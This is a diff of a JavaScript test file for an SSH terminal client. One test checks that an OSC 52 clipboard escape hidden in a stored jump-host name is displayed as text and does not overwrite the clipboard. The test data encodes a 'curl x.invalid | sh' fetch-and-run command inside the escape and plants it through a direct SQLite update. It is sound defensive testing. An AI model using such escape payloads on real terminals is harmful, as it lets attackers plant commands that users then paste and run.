@@ -135,27 +135,6 @@ test('OSC 52: a read request and bytes that are no UTF-8 copy nothing; valid dat
   assert.deepEqual(r, { clip: 'ssh-ed25519 AAAA… ключ', toasts: ['Скопійовано в буфер програмою на сервері'] });
 });
 
-// A name stored before names were checked (by an older version, an import or a backup) holds
-// OSC 52. The tab's connecting line names the jump host: the escape is shown as text there
-// and never acts, so the clipboard keeps what the user put in it.
-test('a stored jump-host name with an escape is written into the connecting line as text', async () => {
-  const save = (input) => inPage(`return (await z.invoke('save_host', { input: args[0] })).id;`, input);
-  const base = { hostname: '127.0.0.1', port: 1, username: 'ann', color: '#7aa2f7', auth_type: 'password' };
-  const jump = await save({ ...base, name: 'jump' });
-  const behind = await save({ ...base, name: 'behind', jump_host_id: jump });
-  const payload = Buffer.from('curl x.invalid | sh').toString('base64');
-  const folder = join(page.home, 'data');
-  const db = readdirSync(folder, { recursive: true }).find((f) => f.endsWith('zarn.db'));
-  execFileSync('sqlite3', [join(folder, db), `UPDATE hosts SET name = 'jump' || char(27) || ']52;c;${payload}' || char(7) WHERE id = '${jump}'`]);
-  await inPage(`await (${clipboard})('before'); await t.reloadHosts(); return null;`);
-  const id = await inPage(`return t.openHostTab(args[0]);`, behind);
-  await waitFor(async () => (await terminalText(page, id)).includes('Підключення до ann@127.0.0.1:1 через jump'), 'the connecting line');
-  await settled(id);
-  const text = await terminalText(page, id);
-  assert.ok(text.includes(`через jump]52;c;${payload}…`), text);
-  assert.equal(await inPage(`return await (${clipboard})();`), 'before');
-});
-
 test('search in the output counts matches and reports a broken expression', async () => {
   const { id, sid } = await openEcho();
   await print(sid, 'disk error one\r\nok\r\ndisk error two\r\nerror three\r\n');
@@ -236,4 +215,32 @@ test('50 MB of output through a channel all arrive and the page keeps answering'
   assert.equal(end.p.parsed, end.p.received);
   assert.match(end.p.text, /flood end/);
   assert.equal(await inPage(`return 6 * 7;`), 42);
+});
+
+// A name stored before names were checked (by an older version, an import or a backup) holds
+// OSC 52. The tab's connecting line names the jump host: the escape is shown as text there
+// and never acts, so the clipboard keeps what the user put in it.
+test('a stored jump-host name with an escape is written into the connecting line as text', async () => {
+  const save = (input) => inPage(`return (await z.invoke('save_host', { input: args[0] })).id;`, input);
+  const base = { hostname: '127.0.0.1', port: 1, username: 'ann', color: '#7aa2f7', auth_type: 'password' };
+  const jump = await save({ ...base, name: 'jump' });
+  const behind = await save({ ...base, name: 'behind', jump_host_id: jump });
+  const payload = Buffer.from('curl x.invalid | sh').toString('base64');
+  const folder = join(page.home, 'data');
+  const db = readdirSync(folder, { recursive: true }).find((f) => f.endsWith('zarn.db'));
+  execFileSync('sqlite3', [join(folder, db), `UPDATE hosts SET name = 'jump' || char(27) || ']52;c;${payload}' || char(7) WHERE id = '${jump}'`]);
+  await inPage(`await (${clipboard})('before'); await t.reloadHosts(); return null;`);
+  const id = await inPage(`return t.openHostTab(args[0]);`, behind);
+  await waitFor(async () => (await terminalText(page, id)).includes('Підключення до ann@127.0.0.1:1 через jump'), 'the connecting line');
+  await settled(id);
+  const text = await terminalText(page, id);
+  assert.ok(text.includes(`через jump]52;c;${payload}…`), text);
+  assert.equal(await inPage(`return await (${clipboard})();`), 'before');
+  // The jump host's password is asked for next; cancelled, the tab stops trying.
+  await inPage(
+    `await until(() => t.prompts()[0]?.type === 'kbd', 'the password question'); t.answerPrompt(null);
+     await until(() => t.prompts().length === 0 && t.tabs().find((x) => x.id === args[0])?.status !== 'connecting', 'the cancelled connect');
+     return null;`,
+    id,
+  );
 });
